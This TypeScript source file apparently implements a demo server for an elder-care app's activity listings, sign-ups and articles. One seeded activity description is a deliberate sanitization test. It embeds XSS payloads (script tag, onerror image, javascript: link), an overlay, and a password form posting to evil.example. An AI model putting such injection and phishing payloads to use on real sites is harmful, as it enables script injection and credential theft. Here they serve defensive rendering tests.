import { readFileSync } from 'node:fs';
import type { Context, Hono } from 'hono';
import { chinaAt, chinaWireMinute } from './chinaTime.ts';
import { customerStore } from './customers.ts';
import {
  API,
  fail,
  Failures,
  intParam,
  ok,
  publicUrl,
  requestOrgId,
  requireAuth,
  type DemoVars,
} from './http.ts';
import { onBulk } from './bulk.ts';
import { FESTIVALS, lastFestival, nextFestival, type FestivalDate } from './festivals.ts';
import type { DemoState } from './state.ts';

/** Pictures of activities, articles and the organization's photos, served under this path. */
export const SOCIAL_PICTURE_PATH = '/static/social/';
/** A page of the demo that activity descriptions link to. */
export const ACTIVITY_GUIDE_PATH = '/static/social/guide.html';

const PICTURES = [
  'activity-garden',
  'activity-music',
  'activity-craft',
  'activity-sport',
  'activity-festival',
  'activity-book',
  'photo-1',
  'photo-2',
  'photo-3',
  'photo-4',
  'photo-5',
];

/**
 * Each picture is labelled (its SVG's text); an activity shows the one whose label names what it
 * is, else the group photo, so that no cover carries another activity's name.
 */
const PICTURE_WORDS: [word: string, picture: string][] = [
  ['茶话', 'activity-garden'],
  ['欣赏', 'activity-music'],
  ['音乐', 'activity-music'],
  ['手工', 'activity-craft'],
  ['健身操', 'activity-sport'],
  ['联欢', 'activity-festival'],
  ['读书', 'activity-book'],
  ['包饺子', 'photo-2'],
  ['踏青', 'photo-3'],
  ['书法', 'photo-4'],
  ['生日会', 'photo-5'],
];

/** The picture of an activity of this title. */
export function pictureFor(title: string): string {
  return PICTURE_WORDS.find(([word]) => title.includes(word))?.[1] ?? 'photo-1';
}

export const ActivityFailures = {
  closed: [40020, '报名已截止'],
  full: [40021, '报名人数已满'],
  alreadyApplied: [40022, '已报名该活动'],
  notApplied: [40023, '尚未报名该活动'],
  unknownActivity: [40024, '活动不存在'],
} as const satisfies Record<string, readonly [number, string]>;

/** A resident a caller may act for. */
export interface ActivityResident {
  id: string;
  name: string;
}

/** The caller's own residents in the organization. */
function residentsOf(state: DemoState, userId: string, orgId: string): ActivityResident[] {
  return customerStore(state)
    .list(userId, orgId, '1')
    .map((c) => ({ id: c.id, name: c.name }));
}

interface Applicant {
  user_name: string;
  user_id: string;
  status: number;
  department_id: string;
}

export interface DemoActivity {
  id: string;
  title: string;
  picture: string;
  /** Limit of sign-ups; sent as "count". */
  count: number;
  deadline: number;
  start: number;
  end: number;
  publish: number;
  address: string;
  creator: string;
  content: string;
  applicants: Applicant[];
  /** Residents that see this activity; absent: everyone in the organization. */
  audience?: string[];
  /** The reply leaves "apply_status" out, so the app reads the applicant list. */
  omitApplyStatus?: boolean;
  article?: { title: string; content: string; picture: string; created: number; creator: string };
}

const HOUR = 3600 * 1000;
const DAY = 24 * HOUR;

/** Whole hours, so the times read well. */
const at = (now: number, days: number, hour: number) => chinaAt(now, days, hour);

/** Text pasted into the editor from a dark web page and a wide spreadsheet: the app must show it all. */
const pasted = `<p style="color:#ffffff">白色的字：请家属提前十分钟到场。</p>
<div style="display:flex">${Array.from({ length: 100 }, (_, i) => `<div>第${i + 1}项</div>`).join('')}</div>
<table style="width:20000px"><tr>${Array.from({ length: 200 }, (_, i) => `<td>第${i + 1}列</td>`).join('')}</tr></table>
<video width="5000" height="3000"></video>
<marquee>走马灯：报名请找护理员</marquee>`;

function description(kind: number, guideUrl: string, pictureUrl: string): string {
  const common = `<p>欢迎各位长者和家属踊跃参加，<strong>名额有限</strong>，先到先得。</p>`;
  // One activity carries the hostile snippet; the others rotate through the harmless texts.
  switch (kind === 3 ? 3 : kind % 3) {
    case 0:
      return `${common}
<h3>活动安排</h3>
<table border="1" style="border-collapse:collapse;width:100%">
<tr><th>时间</th><th>内容</th></tr>
<tr><td>14:00</td><td>签到、分组</td></tr>
<tr><td>14:30</td><td>主题活动</td></tr>
<tr><td>15:30</td><td>茶歇与合影</td></tr>
</table>
<p class="foo">温馨提示：行动不便的长者请提前告知护理员。</p>`;
    case 1:
      return `${common}
<ul><li>穿着舒适的衣服</li><li>自带水杯</li><li><em>家属可陪同</em></li></ul>
<p><img src="${pictureUrl}" alt="活动现场"></p>
<p>详细说明请看<a href="${guideUrl}">活动指南</a>，咨询电话：<a href="tel:057188886666">0571-88886666</a>。</p>`;
    case 2:
      return `${common}
<ol><li>报名截止后不再接受报名</li><li>如需取消请提前一天</li></ol>
<p style="color:#4684f9">活动结束后将在“精彩瞬间”中分享照片。</p>`;
    default:
      // Content from the organization's editor: the app must show it without running any of it.
      return `${common}
<p>请阅读<a href="${guideUrl}">活动指南</a>。</p>
<script>window.__hacked = true;</script>
<img src="x" onerror="window.__hacked = true">
<p><a href="javascript:window.__hacked=true">点此领取礼品</a></p>
<style>body{background:red !important}</style>
<div style="position:fixed;inset:0;background:rgba(255,0,0,.5);z-index:99999">覆盖层</div>
<form action="https://evil.example/"><input name="pwd" placeholder="输入密码"><button>提交</button></form>
${pasted}`;
  }
}

const TITLES = [
  '春日花园茶话会',
  '经典老歌欣赏会',
  '手工编织兴趣课',
  '晨间太极健身操',
  '端午包粽子联欢',
  '读书分享会',
  '书法练习课',
  '重阳登高望远',
  '集体生日会',
  '健康讲座：科学饮食',
  '电影放映：老片回顾',
  '趣味棋牌比赛',
  '园艺种植体验',
  '中秋赏月晚会',
];

/**
 * The activities named after a festival or season, by index in `TITLES`: each is held on its
 * day, the closed ones on the last one gone by, the open ones on the next, at a fitting hour.
 */
const FESTIVAL_SLOTS: Record<number, { date: FestivalDate; when: 'last' | 'next'; hour: number }> =
  {
    0: { date: FESTIVALS.spring, when: 'last', hour: 14 },
    4: { date: FESTIVALS.dragonBoat, when: 'last', hour: 14 },
    7: { date: FESTIVALS.doubleNinth, when: 'next', hour: 9 },
    13: { date: FESTIVALS.midAutumn, when: 'next', hour: 18 },
  };

/** Titles that name no festival or season, for activities of any day. */
const EVERYDAY_TITLES = TITLES.filter((_, i) => !(i in FESTIVAL_SLOTS));

const ADDRESSES = ['一号楼花园凉亭', '二号楼多功能厅', '康复中心活动室', '三号楼阅览室'];

function seedActivities(
  orgId: string,
  now: number,
  residents: ActivityResident[],
  urls: { guide: string; picture: (name: string) => string },
): DemoActivity[] {
  const out: DemoActivity[] = [];
  const first = residents[0];
  const second = residents[1];
  const other = { user_name: '刘桂芳', user_id: 'c9001', status: 2, department_id: 'dep-11' };
  const more = ['陈玉珍', '赵德顺', '孙美华', '周立新', '吴淑芬'].map((n, i) => ({
    user_name: n,
    user_id: `c90${10 + i}`,
    status: 2,
    department_id: 'dep-12',
  }));
  const sign = (r: ActivityResident | undefined): Applicant[] =>
    r ? [{ user_name: r.name, user_id: r.id, status: 2, department_id: 'dep-10' }] : [];
  for (let i = 0; i < TITLES.length; i++) {
    // Index 0-1: past the deadline (0 signed up by the first resident, 1 not);
    // 2, 5, 8: signed up by the first resident; 3: signed up, "apply_status" left out;
    // 4: an article; the rest open.
    const closed = i <= 1 || i === 4;
    let deadline = closed ? at(now, -2 - i, 18) : at(now, 3 + i, 18);
    // The morning exercise starts in the morning, the others after lunch.
    const hour = i === 3 ? 7 : 14;
    let start = closed ? at(now, -1 - i, hour) : at(now, 4 + i, hour);
    let publish = at(now, -10 - i, 9);
    let reviewed = at(now, -1, 10);
    const festival: (typeof FESTIVAL_SLOTS)[number] | undefined = FESTIVAL_SLOTS[i];
    if (festival) {
      const day =
        festival.when === 'last'
          ? lastFestival(now, festival.date)
          : nextFestival(now, festival.date);
      start = at(now, day, festival.hour);
      deadline = at(now, day - 2, 18);
      // One held months ago was published ahead of it; an open one stays recently published.
      publish = Math.min(publish, at(now, day - 12, 9));
      reviewed = at(now, day + 1, 10);
    }
    const picture = pictureFor(TITLES[i]);
    const applicants: Applicant[] = [];
    if ([0, 2, 5, 8, 3].includes(i)) applicants.push(...sign(first));
    if ([6, 7, 9].includes(i)) applicants.push(...sign(second));
    applicants.push(other);
    if (i === 2) applicants.push(...more);
    const activity: DemoActivity = {
      id: `${orgId}-act${String(i + 1).padStart(2, '0')}`,
      title: TITLES[i],
      picture,
      count: 20 + (i % 3) * 5,
      deadline,
      start,
      end: start + 2 * HOUR,
      publish,
      address: ADDRESSES[i % ADDRESSES.length],
      creator: '社工 刘芳',
      content: description(i, urls.guide, urls.picture(picture)),
      applicants,
      omitApplyStatus: i === 3,
    };
    if (i === 4 || i === 0) {
      activity.article = {
        title: `${TITLES[i]}精彩回顾`,
        content: `<p>${TITLES[i]}圆满结束，长者们度过了一个愉快的下午。</p><p><img src="${urls.picture('photo-1')}" alt="合影"></p><p class="foo">感谢各位家属的支持！</p>`,
        picture: 'photo-1',
        created: reviewed,
        creator: '社工 刘芳',
      };
    }
    out.push(activity);
  }
  if (second) {
    // Only the second resident's unit sees these.
    for (const [j, title] of ['认知训练小组', '康复操教学'].entries()) {
      out.push({
        id: `${orgId}-unit${j + 1}`,
        title,
        picture: pictureFor(title),
        count: 10,
        deadline: at(now, 2 + j, 18),
        start: at(now, 3 + j, 9),
        end: at(now, 3 + j, 11),
        publish: at(now, -3, 9),
        address: '康复中心活动室',
        creator: '康复师 王磊',
        content: description(2, urls.guide, urls.picture('photo-3')),
        applicants: j === 0 ? sign(second) : [],
        audience: [second.id],
      });
    }
  }
  if (orgId === 'org1001') out.push(...familyActivities(orgId, now, urls));
  // Newest first, as the back end lists them.
  return out.sort((a, b) => b.publish - a.publish);
}

/** Open to 张伟 (u10001) himself, so only lists by his own id show them (the search does). */
const FAMILY_TITLES = [
  '亲情茶话会',
  '亲情陪伴日',
  '亲情摄影展',
  '亲情包饺子',
  '亲情运动会',
  '亲情读书会',
  '亲情音乐会',
  '亲情手工坊',
  '亲情种植日',
  '亲情厨艺赛',
  '亲情电影夜',
  '亲情健步走',
];

function familyActivities(
  orgId: string,
  now: number,
  urls: { guide: string; picture: (name: string) => string },
): DemoActivity[] {
  return FAMILY_TITLES.map((title, i) => ({
    id: `${orgId}-family${String(i + 1).padStart(2, '0')}`,
    title,
    picture: pictureFor(title),
    count: 30,
    deadline: at(now, 5 + i, 18),
    start: at(now, 6 + i, 10),
    end: at(now, 6 + i, 12),
    publish: at(now, -30 - i, 9),
    address: ADDRESSES[i % ADDRESSES.length],
    creator: '社工 刘芳',
    content: description(0, urls.guide, urls.picture(pictureFor(title))),
    applicants: [],
    audience: ['u10001'],
  }));
}

/** Whose sign-ups the seed of each organization shows: 13800000001's residents, or the user as a customer. */
function seedSigners(state: DemoState): Record<string, ActivityResident[]> {
  return {
    org1001: residentsOf(state, 'u10001', 'org1001'),
    org1002: [{ id: 'u10001', name: state.accounts.byId('u10001')?.profile.name ?? '张伟' }],
    org1003: [],
  };
}

/** Activities of every organization, reseeded on each reset. */
export interface ActivityStore {
  activities(orgId: string): DemoActivity[];
}

const stores = new WeakMap<DemoState, ActivityStore & { urls?: string }>();

/** The store of `state` (its pictures' addresses are completed per request). */
export function activityStore(state: DemoState): ActivityStore {
  let store = stores.get(state);
  if (!store) {
    const data = new Map<string, { activities: DemoActivity[] }>();
    const seed = () => {
      data.clear();
      const now = state.now();
      for (const [orgId, residents] of Object.entries(seedSigners(state))) {
        data.set(orgId, {
          activities: seedActivities(orgId, now, residents, {
            // Placeholders, completed with the request's public address when sent.
            guide: `{base}${ACTIVITY_GUIDE_PATH}`,
            picture: (name) => `{base}${SOCIAL_PICTURE_PATH}${name}.svg`,
          }),
        });
      }
    };
    seed();
    state.onReset(seed);
    // A long history for the list benchmarks: past activities only the resident sees, one a
    // day back from a month ago, after (older than) the seeded ones.
    onBulk(state, 'activities', ({ orgId, residentId, count }) => {
      const entry = data.get(orgId);
      if (!entry) return;
      const prefix = `${orgId}-h`;
      const now = state.now();
      const history: DemoActivity[] = Array.from({ length: count }, (_, i) => {
        const start = at(now, -30 - i, 14);
        const title = `${EVERYDAY_TITLES[i % EVERYDAY_TITLES.length]}（第${count - i}期）`;
        return {
          id: `${prefix}${i + 1}`,
          title,
          picture: pictureFor(title),
          count: 20,
          deadline: start - 20 * HOUR,
          start,
          end: start + 2 * HOUR,
          publish: start - 5 * DAY,
          address: ADDRESSES[i % ADDRESSES.length],
          creator: '社工 刘芳',
          content: description(2, '', ''),
          applicants: [],
          audience: [residentId],
        };
      });
      entry.activities = [...entry.activities.filter((a) => !a.id.startsWith(prefix)), ...history];
    });
    store = {
      activities: (orgId) => data.get(orgId)?.activities ?? [],
    };
    stores.set(state, store);
  }
  return store;
}

const GUIDE_PAGE = `<!doctype html><html lang="zh-CN"><head><meta charset="utf-8">
<meta name="viewport" content="width=device-width, initial-scale=1"><title>活动指南</title>
<style>body{margin:0;padding:16px;font:15px/1.7 sans-serif;color:#333}h1{font-size:20px}</style></head>
<body><h1>活动指南</h1><p>参加活动前请与护理员确认长者的身体状况，活动期间请听从工作人员安排。</p></body></html>`;

/** Activities, sign-ups and highlights, and the pictures they show. */
export function registerActivity(app: Hono<DemoVars>, state: DemoState) {
  const auth = requireAuth(state);
  const store = activityStore(state);

  /** The caller or one of the caller's residents; undefined for anyone else. */
  const actorOf = (c: Context<DemoVars>, orgId: string, id: string) => {
    const userId = c.get('session').userId;
    if (id === userId) {
      return { id, name: state.accounts.byId(userId)?.profile.name ?? '' };
    }
    return residentsOf(state, userId, orgId).find((r) => r.id === id);
  };

  const fill = (c: Context, text: string) => text.replaceAll('{base}', publicUrl(state, c, ''));
  const pictureUrl = (c: Context, name: string) =>
    publicUrl(state, c, `${SOCIAL_PICTURE_PATH}${name}.svg`);

  const statusOf = (a: DemoActivity, userId: string) =>
    a.applicants.some((x) => x.user_id === userId && x.status === 2) ? 2 : 1;

  /** A list row for `userId`, or (without it) the detail, whose sign-up the app reads from the applicants. */
  const toJson = (c: Context, a: DemoActivity, userId: string | undefined) => {
    const json: Record<string, unknown> = {
      id: a.id,
      title: a.title,
      cover_pic: pictureUrl(c, a.picture),
      current_count: a.applicants.filter((x) => x.status === 2).length,
      count: a.count,
      deadline_at: chinaWireMinute(a.deadline),
      start_at: chinaWireMinute(a.start),
      end_at: chinaWireMinute(a.end),
      address: a.address,
      updated_at: chinaWireMinute(a.publish),
      creator: a.creator,
      apply_type: 1,
      article_status: a.article ? 2 : 1,
      apply_list: a.applicants.map((x) => ({ ...x })),
      publish_at: chinaWireMinute(a.publish),
      status: 1,
    };
    if (userId === undefined) json.content = fill(c, a.content);
    else if (!a.omitApplyStatus) json.apply_status = statusOf(a, userId);
    return json;
  };

  const visibleTo = (a: DemoActivity, userId: string) => !a.audience || a.audience.includes(userId);

  app.get(`${API}/social/v1/active/user`, auth, (c) => {
    const orgId = requestOrgId(state, c);
    if (!orgId) return fail(c, Failures.notMember);
    const page = intParam(c.req.query('page'), 1);
    const size = intParam(c.req.query('page_size'), 10);
    const applyStatus = intParam(c.req.query('apply_status'), 0);
    const userId = c.req.query('user_id') ?? '';
    if (!(page >= 1) || !(size >= 1) || ![0, 1, 2].includes(applyStatus)) {
      return fail(c, Failures.badParams);
    }
    // No resident chosen: nothing to list.
    if (userId === '') return ok(c, { list: [], total: 0 });
    if (!actorOf(c, orgId, userId)) return fail(c, Failures.userMismatch);
    const all = store
      .activities(orgId)
      .filter((a) => visibleTo(a, userId))
      .filter((a) => applyStatus === 0 || statusOf(a, userId) === applyStatus)
      // The search's "keyword": the title contains it; empty or bare matches all.
      .filter((a) => a.title.includes(c.req.query('keyword') ?? ''));
    const list = all.slice((page - 1) * size, page * size).map((a) => toJson(c, a, userId));
    return ok(c, { list, total: all.length });
  });

  app.get(`${API}/social/v1/active`, auth, (c) => {
    const orgId = requestOrgId(state, c);
    if (!orgId) return fail(c, Failures.notMember);
    const activity = store.activities(orgId).find((a) => a.id === c.req.query('active_id'));
    if (!activity) return ok(c, null);
    return ok(c, toJson(c, activity, undefined));
  });

  app.put(`${API}/social/v1/apply`, auth, (c) => {
    const orgId = requestOrgId(state, c);
    if (!orgId) return fail(c, Failures.notMember);
    const activity = store.activities(orgId).find((a) => a.id === c.req.query('active_id'));
    if (!activity) return fail(c, ActivityFailures.unknownActivity);
    const actor = actorOf(c, orgId, c.req.query('user_id') ?? '');
    if (!actor || !visibleTo(activity, actor.id)) return fail(c, Failures.userMismatch);
    const status = c.req.query('status');
    const reason = c.req.query('reason');
    if (activity.deadline <= state.now()) return fail(c, ActivityFailures.closed);
    const mine = activity.applicants.findIndex((x) => x.user_id === actor.id && x.status === 2);
    if (status === '2') {
      // A sign-up carries "reason" as a bare key.
      if (reason !== undefined && reason !== '') return fail(c, Failures.badParams);
      if (mine >= 0) return fail(c, ActivityFailures.alreadyApplied);
      const signed = activity.applicants.filter((x) => x.status === 2).length;
      if (signed >= activity.count) return fail(c, ActivityFailures.full);
      activity.applicants.unshift({
        user_name: actor.name,
        user_id: actor.id,
        status: 2,
        department_id: 'dep-10',
      });
      return ok(c);
    }
    if (status === '1') {
      if (!reason || !['1', '2', '3'].includes(reason)) return fail(c, Failures.badParams);
      if (mine < 0) return fail(c, ActivityFailures.notApplied);
      activity.applicants.splice(mine, 1);
      return ok(c);
    }
    return fail(c, Failures.badParams);
  });

  app.get(`${API}/social/v1/article`, auth, (c) => {
    const orgId = requestOrgId(state, c);
    if (!orgId) return fail(c, Failures.notMember);
    const activity = store.activities(orgId).find((a) => a.id === c.req.query('active_id'));
    const article = activity?.article;
    if (!activity || !article) return ok(c, null);
    return ok(c, {
      id: `${activity.id}-article`,
      title: article.title,
      cover_pic: pictureUrl(c, article.picture),
      content: fill(c, article.content),
      creator: article.creator,
      created_at: chinaWireMinute(article.created),
    });
  });

  const files = new Map<string, string>();
  for (const name of PICTURES) {
    files.set(name, readFileSync(new URL(`./pictures/${name}.svg`, import.meta.url), 'utf8'));
  }
  app.get(`${SOCIAL_PICTURE_PATH}:file{[a-z0-9-]+\\.svg}`, (c) => {
    const body = files.get(c.req.param('file').replace(/\.svg$/, ''));
    if (body === undefined) return c.notFound();
    return c.body(body, 200, {
      'Content-Type': 'image/svg+xml',
      'Cache-Control': 'public, max-age=3600',
    });
  });
  app.get(ACTIVITY_GUIDE_PATH, (c) => c.html(GUIDE_PAGE));
}
